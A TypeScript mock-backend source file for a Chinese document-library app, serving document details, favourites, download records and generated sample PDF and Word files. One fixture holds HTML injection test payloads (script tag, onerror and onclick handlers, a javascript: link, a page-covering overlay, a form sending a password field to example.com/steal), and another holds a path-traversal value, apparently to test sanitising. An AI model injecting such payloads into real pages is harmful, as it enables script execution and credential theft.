import { zipSync } from 'fflate';
import type { Hono } from 'hono';
import { type BackendContext, Code, currentUser, type Env, NOT_SIGNED_IN, ok, queryValue, refuse } from '../context';

// The document detail, the favourite toggle and the download record, and the document files on storage.

const PARAGRAPH =
  '<p>本文档依据公司年度目标整理，内容涵盖工作回顾、问题分析与下一阶段计划，供各部门参考使用。' +
  '请结合本部门实际情况修改相关数据与表述，确保内容真实、准确、完整。</p>';

const ATTACKS = [
  '<h2>安全测试文档</h2>',
  '<p>正文第一段：这里的文字应当正常显示。</p>',
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'onerror\'">',
  '<p onclick="window.__pwned = \'onclick\'">带点击处理的段落</p>',
  '<a href="javascript:window.__pwned = \'href\'">脚本链接</a>',
  '<style>.detail-bottom-bar, [data-testid="detail-bottom-bar"] { display: none !important; } body { background: red; }</style>',
  '<div style="position: fixed; left: 0; top: 0; right: 0; bottom: 0; z-index: 99999; background: rgba(255,0,0,0.5)">覆盖层</div>',
  '<form action="https://example.com/steal"><input name="password" placeholder="密码"><button>提交表单</button></form>',
  '<p><a href="https://example.com/elsewhere">外部链接</a></p>',
  '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="内嵌图片">',
  '<table><tr><td>表格单元</td><td>第二列</td></tr></table>',
].join('');

const LONG = `<h2>长文档</h2>${PARAGRAPH.repeat(60)}`;

const FULL = {
  id: 1,
  categoryId: 107,
  title: '2024年度工作总结范文',
  creationDate: '2024-05-01 10:00:00',
  content: `<h2>2024年度工作总结</h2>${PARAGRAPH.repeat(3)}<p class="foo">重点提示</p>`,
  cover: 'sample/cover_detail1.png',
  pageCount: 3,
  score: 4.8,
  type: 1,
  readCount: 12345,
  size: 45678,
  previewUrls: '["sample/page_1.svg","sample/page_2.svg","sample/page_3.svg"]',
  sort: 1,
  status: true,
  docDownloadUrl: 'files/report.docx',
  pdfDownloadUrl: 'files/report.pdf',
  isCollect: 1,
  aid: 9,
};

const DOCUMENTS: Record<number, Record<string, unknown>> = {
  1: FULL,
  // No optional key at all.
  2: { id: 2 },
  3: { ...FULL, id: 3, title: '满分范文', score: 5, type: 2, pageCount: 1, previewUrls: '["sample/page_9.svg"]' },
  4: { ...FULL, id: 4, title: '安全测试文档', content: ATTACKS },
  5: { ...FULL, id: 5, title: '长文档范文', content: LONG },
  6: { ...FULL, id: 6, title: '路径异常的文档', pdfDownloadUrl: 'a.b/../../x', docDownloadUrl: 'files/report' },
  7: { ...FULL, id: 7, title: '只有PDF的文档', docDownloadUrl: null },
  8: { ...FULL, id: 8, title: '文件缺失的文档', pdfDownloadUrl: 'files/missing.pdf' },
  9: { ...FULL, id: 9, title: '预览异常的文档', previewUrls: '{"pages": 3}' },
};

function articleIdOf(value: string | undefined): number | undefined {
  return value !== undefined && /^\d+$/.test(value) ? Number(value) : undefined;
}

export function registerDetail(api: Hono<Env>, { state }: BackendContext): void {
  api.get('/docu/detail', (c) => {
    const id = articleIdOf(queryValue(c, 'id'));
    // The library's other cards (home feed, categories, search) open a generic sample; 0 is no document.
    const doc = id === undefined || id === 0 ? undefined : (DOCUMENTS[id] ?? { ...FULL, id, title: `示例文档 ${id}` });
    if (!doc) return refuse(c, Code.notFound, '文档不存在');
    const user = currentUser(c, state);
    const favourite = user && state.mineLists.of(user, 'collect').some((r) => r.articleId === id);
    return ok(c, favourite ? { ...doc, isCollect: 0 } : doc);
  });

  api.post('/user/collect/save', (c) => {
    const user = currentUser(c, state);
    if (!user) return refuse(c, Code.notSignedIn, NOT_SIGNED_IN);
    const id = articleIdOf(queryValue(c, 'articleId'));
    const operation = queryValue(c, 'operation');
    if (id === undefined || (operation !== '0' && operation !== '1')) return refuse(c, Code.badRequest, '参数错误');
    const list = state.mineLists.of(user, 'collect');
    const at = list.findIndex((r) => r.articleId === id);
    if (operation === '0' && at < 0) state.mineLists.add(user, 'collect', recordOf(id));
    if (operation === '1' && at >= 0) list.splice(at, 1);
    return ok(c, null, operation === '0' ? '收藏成功' : '取消收藏');
  });

  api.post('/user/download/save', (c) => {
    const user = currentUser(c, state);
    if (!user) return refuse(c, Code.notSignedIn, NOT_SIGNED_IN);
    const id = articleIdOf(queryValue(c, 'articleId'));
    if (id === undefined) return refuse(c, Code.badRequest, '参数错误');
    state.mineLists.add(user, 'download', recordOf(id));
    return ok(c);
  });
}

function recordOf(id: number): Record<string, unknown> {
  const doc = DOCUMENTS[id] ?? { id };
  return {
    articleId: id,
    createTime: new Date().toISOString().replace('T', ' ').slice(0, 19),
    title: doc.title ?? null,
    cover: doc.cover ?? null,
    pageCount: doc.pageCount ?? null,
    size: doc.size ?? null,
    readCount: doc.readCount ?? null,
    type: doc.type === 1 ? 'word' : 'pdf',
  };
}

/** A one-page PDF with a line of text, offsets computed so that readers accept it. */
function samplePdf(): Buffer {
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    '',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  const text = 'BT /F1 24 Tf 72 760 Td (Wenyao sample report) Tj ET';
  objects[3] = `<< /Length ${text.length} >>\nstream\n${text}\nendstream`;
  let body = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(body.length);
    body += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const off of offsets) body += `${String(off).padStart(10, '0')} 00000 n \n`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}

/** A minimal Word document: one paragraph. */
function sampleDocx(): Buffer {
  const enc = (s: string) => new TextEncoder().encode(s);
  const zip = zipSync({
    '[Content_Types].xml': enc(
      '<?xml version="1.0" encoding="UTF-8" standalone="yes"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/><Override PartName="/word/document.xml" ContentType="application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml"/></Types>',
    ),
    '_rels/.rels': enc(
      '<?xml version="1.0" encoding="UTF-8" standalone="yes"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="word/document.xml"/></Relationships>',
    ),
    'word/document.xml': enc(
      '<?xml version="1.0" encoding="UTF-8" standalone="yes"?><w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"><w:body><w:p><w:r><w:t>文曜 示例报告</w:t></w:r></w:p></w:body></w:document>',
    ),
  });
  return Buffer.from(zip);
}

const FILES: Record<string, { bytes: Buffer; type: string }> = {
  'report.pdf': { bytes: samplePdf(), type: 'application/pdf' },
  'report.docx': {
    bytes: sampleDocx(),
    type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
  },
};

/** The storage origin's document files under "/qorv/files/"; anything else there is 404. */
export function documentFiles(app: Hono<Env>): void {
  app.get('/qorv/files/:file', (c) => {
    const file = FILES[c.req.param('file')];
    if (!file) return c.text('not found', 404);
    return c.body(new Uint8Array(file.bytes), 200, { 'content-type': file.type, 'cache-control': 'no-store' });
  });
}
